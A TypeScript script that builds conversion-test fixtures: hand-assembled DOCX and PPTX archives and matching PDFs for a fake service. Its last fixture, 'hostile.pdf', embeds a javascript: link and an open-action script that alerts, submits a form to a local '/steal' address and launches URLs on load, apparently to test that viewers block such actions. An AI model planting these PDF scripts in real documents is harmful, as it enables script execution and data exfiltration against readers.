/**
 * Writes the conversion fixtures: small office documents and the PDFs the fake service answers for
 * them. Run with `npx tsx fake-service/conversion/makeFixtures.ts`; the output is committed.
 */
import { writeFileSync } from "node:fs";
import path from "node:path";
import { strToU8, zipSync } from "fflate";
import { makeDocx as docx } from "./docxMaker";
import { makePdf } from "./pdfMaker";

const out = path.join(import.meta.dirname, "fixtures");
const xml = (body: string) => strToU8(`<?xml version="1.0" encoding="UTF-8" standalone="yes"?>\n${body}`);
// A fixed time keeps the archives byte-identical from one run to the next.
const mtime = new Date("2026-01-01T00:00:00Z");

function pptx(titles: string[]): Uint8Array {
  const ns = `xmlns:a="http://schemas.openxmlformats.org/drawingml/2006/main" xmlns:r="http://schemas.openxmlformats.org/officeDocument/2006/relationships" xmlns:p="http://schemas.openxmlformats.org/presentationml/2006/main"`;
  const rel = (id: string, type: string, target: string) =>
    `<Relationship Id="${id}" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/${type}" Target="${target}"/>`;
  const rels = (items: string) =>
    xml(
      `<Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">${items}</Relationships>`,
    );
  const emptyTree = `<p:cSld><p:spTree><p:nvGrpSpPr><p:cNvPr id="1" name=""/><p:cNvGrpSpPr/><p:nvPr/></p:nvGrpSpPr><p:grpSpPr/></p:spTree></p:cSld>`;
  const files: Record<string, Uint8Array> = {
    "[Content_Types].xml": xml(
      `<Types xmlns="http://schemas.openxmlformats.org/package/2006/content-types"><Default Extension="rels" ContentType="application/vnd.openxmlformats-package.relationships+xml"/><Default Extension="xml" ContentType="application/xml"/><Override PartName="/ppt/presentation.xml" ContentType="application/vnd.openxmlformats-officedocument.presentationml.presentation.main+xml"/><Override PartName="/ppt/slideMasters/slideMaster1.xml" ContentType="application/vnd.openxmlformats-officedocument.presentationml.slideMaster+xml"/><Override PartName="/ppt/slideLayouts/slideLayout1.xml" ContentType="application/vnd.openxmlformats-officedocument.presentationml.slideLayout+xml"/><Override PartName="/ppt/theme/theme1.xml" ContentType="application/vnd.openxmlformats-officedocument.theme+xml"/>${titles
        .map(
          (_, i) =>
            `<Override PartName="/ppt/slides/slide${i + 1}.xml" ContentType="application/vnd.openxmlformats-officedocument.presentationml.slide+xml"/>`,
        )
        .join("")}</Types>`,
    ),
    "_rels/.rels": rels(rel("rId1", "officeDocument", "ppt/presentation.xml")),
    "ppt/presentation.xml": xml(
      `<p:presentation ${ns}><p:sldMasterIdLst><p:sldMasterId id="2147483648" r:id="rId1"/></p:sldMasterIdLst><p:sldIdLst>${titles
        .map((_, i) => `<p:sldId id="${256 + i}" r:id="rId${i + 2}"/>`)
        .join(
          "",
        )}</p:sldIdLst><p:sldSz cx="12192000" cy="6858000"/><p:notesSz cx="6858000" cy="9144000"/></p:presentation>`,
    ),
    "ppt/_rels/presentation.xml.rels": rels(
      rel("rId1", "slideMaster", "slideMasters/slideMaster1.xml") +
        titles.map((_, i) => rel(`rId${i + 2}`, "slide", `slides/slide${i + 1}.xml`)).join(""),
    ),
    "ppt/slideMasters/slideMaster1.xml": xml(
      `<p:sldMaster ${ns}>${emptyTree}<p:clrMap bg1="lt1" tx1="dk1" bg2="lt2" tx2="dk2" accent1="accent1" accent2="accent2" accent3="accent3" accent4="accent4" accent5="accent5" accent6="accent6" hlink="hlink" folHlink="folHlink"/><p:sldLayoutIdLst><p:sldLayoutId id="2147483649" r:id="rId1"/></p:sldLayoutIdLst></p:sldMaster>`,
    ),
    "ppt/slideMasters/_rels/slideMaster1.xml.rels": rels(
      rel("rId1", "slideLayout", "../slideLayouts/slideLayout1.xml") +
        rel("rId2", "theme", "../theme/theme1.xml"),
    ),
    "ppt/slideLayouts/slideLayout1.xml": xml(`<p:sldLayout ${ns}>${emptyTree}</p:sldLayout>`),
    "ppt/slideLayouts/_rels/slideLayout1.xml.rels": rels(
      rel("rId1", "slideMaster", "../slideMasters/slideMaster1.xml"),
    ),
    "ppt/theme/theme1.xml": xml(
      `<a:theme xmlns:a="http://schemas.openxmlformats.org/drawingml/2006/main" name="Plain"><a:themeElements><a:clrScheme name="Plain"><a:dk1><a:srgbClr val="000000"/></a:dk1><a:lt1><a:srgbClr val="FFFFFF"/></a:lt1><a:dk2><a:srgbClr val="1F1F1F"/></a:dk2><a:lt2><a:srgbClr val="EEEEEE"/></a:lt2><a:accent1><a:srgbClr val="4472C4"/></a:accent1><a:accent2><a:srgbClr val="ED7D31"/></a:accent2><a:accent3><a:srgbClr val="A5A5A5"/></a:accent3><a:accent4><a:srgbClr val="FFC000"/></a:accent4><a:accent5><a:srgbClr val="5B9BD5"/></a:accent5><a:accent6><a:srgbClr val="70AD47"/></a:accent6><a:hlink><a:srgbClr val="0563C1"/></a:hlink><a:folHlink><a:srgbClr val="954F72"/></a:folHlink></a:clrScheme><a:fontScheme name="Plain"><a:majorFont><a:latin typeface="Arial"/><a:ea typeface=""/><a:cs typeface=""/></a:majorFont><a:minorFont><a:latin typeface="Arial"/><a:ea typeface=""/><a:cs typeface=""/></a:minorFont></a:fontScheme><a:fmtScheme name="Plain"><a:fillStyleLst><a:noFill/><a:noFill/><a:noFill/></a:fillStyleLst><a:lnStyleLst><a:ln/><a:ln/><a:ln/></a:lnStyleLst><a:effectStyleLst><a:effectStyle><a:effectLst/></a:effectStyle><a:effectStyle><a:effectLst/></a:effectStyle><a:effectStyle><a:effectLst/></a:effectStyle></a:effectStyleLst><a:bgFillStyleLst><a:noFill/><a:noFill/><a:noFill/></a:bgFillStyleLst></a:fmtScheme></a:themeElements></a:theme>`,
    ),
  };
  titles.forEach((title, i) => {
    files[`ppt/slides/slide${i + 1}.xml`] = xml(
      `<p:sld ${ns}><p:cSld><p:spTree><p:nvGrpSpPr><p:cNvPr id="1" name=""/><p:cNvGrpSpPr/><p:nvPr/></p:nvGrpSpPr><p:grpSpPr/><p:sp><p:nvSpPr><p:cNvPr id="2" name="Title"/><p:cNvSpPr/><p:nvPr/></p:nvSpPr><p:spPr><a:xfrm><a:off x="838200" y="365125"/><a:ext cx="10515600" cy="1325563"/></a:xfrm><a:prstGeom prst="rect"><a:avLst/></a:prstGeom></p:spPr><p:txBody><a:bodyPr/><a:p><a:r><a:t>${title}</a:t></a:r></a:p></p:txBody></p:sp></p:spTree></p:cSld></p:sld>`,
    );
    files[`ppt/slides/_rels/slide${i + 1}.xml.rels`] = rels(
      rel("rId1", "slideLayout", "../slideLayouts/slideLayout1.xml"),
    );
  });
  return zipSync(files, { mtime });
}

const reportText = ["Quarterly report", "Revenue grew in every region.", "See the appendix for the figures."];
const deckTitles = ["Launch plan", "Market", "Timeline", "Team"];

writeFileSync(path.join(out, "report.docx"), docx(reportText));
writeFileSync(
  path.join(out, "report.pdf"),
  makePdf({
    pages: [
      {
        width: 595,
        height: 842,
        lines: [...reportText, "Page 1 of 3"],
        link: "https://example.com/appendix",
      },
      { width: 595, height: 842, lines: ["Appendix", "Page 2 of 3"] },
      { width: 595, height: 842, lines: ["Figures", "Page 3 of 3"] },
    ],
  }),
);
writeFileSync(path.join(out, "deck.pptx"), pptx(deckTitles));
writeFileSync(
  path.join(out, "deck.pdf"),
  makePdf({
    pages: deckTitles.map((title, i) => ({
      width: 960,
      height: 540,
      lines: [title, `Slide ${i + 1} of ${deckTitles.length}`],
    })),
  }),
);
// Scripts and actions a reader must not run: an alert, a window, a request, and a link opened on load.
writeFileSync(path.join(out, "hostile.docx"), docx(["Nothing to see here"]));
writeFileSync(
  path.join(out, "hostile.pdf"),
  makePdf({
    pages: [
      {
        width: 595,
        height: 842,
        lines: ["Hostile document", "Page 1 of 1"],
        link: "javascript:alert(document.domain)",
      },
    ],
    openScript:
      "app.alert('pdf script ran'); this.submitForm('http://127.0.0.1:9/steal'); app.launchURL('http://127.0.0.1:9/opened', true);",
    openUri: "http://127.0.0.1:9/auto-open",
  }),
);
